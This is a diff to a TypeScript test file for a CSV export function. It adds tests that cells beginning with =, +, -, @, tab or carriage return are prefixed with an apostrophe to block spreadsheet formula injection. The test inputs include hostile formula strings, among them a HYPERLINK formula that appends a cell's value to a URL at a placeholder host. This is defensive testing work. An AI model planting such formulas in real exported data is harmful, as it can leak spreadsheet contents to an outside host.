@@ -3,6 +3,7 @@ import { useDataFolder } from '../platform/files';
 import { memoryFolder, type MemoryFolder } from '../platform/filesTestkit';
 import { csvCell, dataFuncs, getData, SUMMARY_COLUMNS, textForm, type DataObj } from './dataFuncs';
 import { databaseFuncs, storeIdle } from './databaseFuncs';
+import { parseCsv } from '../../tests/support/csv';
 import { testStore, type TestStore } from './testStore';
 
 const HEADER = SUMMARY_COLUMNS.join(',') + '\n';
@@ -113,6 +114,20 @@ describe('CSV cells', () => {
     ['two\nlines', '"two\nlines"'],
     ['cr\r', '"cr\r"'],
   ])('%j is written %j', (text, want) => expect(csvCell(text)).toBe(want));
+
+  it.each([
+    ['=HYPERLINK("http://x.example","y")', `"'=HYPERLINK(""http://x.example"",""y"")"`],
+    ['+cmd', "'+cmd"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tindent', "'\tindent"],
+    ['\rback', `"'\rback"`],
+    ['-1_-2', "'-1_-2"],
+    ['-', "'-"],
+    ['a=b', 'a=b'],
+  ])('a formula-looking text %j is written as text: %j', (text, want) => expect(csvCell(text)).toBe(want));
+
+  it.each(['-5', '-0.25', '1e-3', '+7', '-.5', '-3.', '2E+10', '0'])('a number %j stays as it is', (text) => expect(csvCell(text)).toBe(text));
 });
 
 describe('Save local data', () => {
@@ -252,6 +267,25 @@ describe('Save local data', () => {
   });
 });
 
+describe('hostile texts in an export', () => {
+  it('open as text in every file: user ids, score names and values, answers and raw log pieces', async () => {
+    const evil = '=HYPERLINK("http://x.example/?"&A1,"open")';
+    await insert(evil, srt({ Scores: { '-meanRT': 342, meanRT: '+1+1', numTimeOuts: -2 }, Rawdata: 'e3e_SRT\t1\n@run,-4,=1+1,"=2+2"\n-7\tx' }));
+    await insert('@ben', { ...questionnaire(), RespObject: { Q0: { Q: '=Q', R: '-1+1' } } });
+    await press();
+    const summary = parseCsv(dir.files.get('data.csv')!);
+    expect(summary.slice(1).map((r) => r[0])).toEqual([`'${evil}`, "'@ben"]);
+    expect(parseCsv(dir.files.get('e3e_SRT.csv')!)).toEqual([
+      ['userID', 'endTime', "'-meanRT", 'meanRT', 'numTimeOuts'],
+      [`'${evil}`, '1772529310000', '342', "'+1+1", '-2'],
+    ]);
+    expect(parseCsv(dir.files.get('q_demo.csv')!)[0].slice(2, 3)).toEqual(["'=Q"]);
+    expect(parseCsv(dir.files.get('q_demo.csv')!)[1].slice(0, 3)).toEqual(["'@ben", '1772529600000', "'-1+1"]);
+    const raw = [...dir.files.keys()].find((n) => n.startsWith('raw_') && n.includes('e3e_SRT'))!;
+    expect(dir.files.get(raw)).toBe(`e3e_SRT\t1\n'@run,-4,'=1+1,"'=2+2"\n'-7\tx`);
+  });
+});
+
 describe('getData', () => {
   it('hands the column lists on, with the second entry of the list when there is one', async () => {
     await insert('ana', srt());
@@ -267,24 +301,3 @@ describe('getData', () => {
     expect((databaseFuncs as unknown as { getData: unknown }).getData).toBe(getData);
   });
 });
-
-/** RFC 4180 reader for the checks above. */
-function parseCsv(text: string): string[][] {
-  const rows: string[][] = [];
-  let row: string[] = [];
-  let cell = '';
-  let quoted = false;
-  for (let i = 0; i < text.length; i++) {
-    const c = text[i];
-    if (quoted) {
-      if (c === '"' && text[i + 1] === '"') (cell += '"'), i++;
-      else if (c === '"') quoted = false;
-      else cell += c;
-    } else if (c === '"') quoted = true;
-    else if (c === ',') row.push(cell), (cell = '');
-    else if (c === '\n') row.push(cell), rows.push(row), (row = []), (cell = '');
-    else cell += c;
-  }
-  if (cell || row.length) row.push(cell), rows.push(row);
-  return rows;
-}
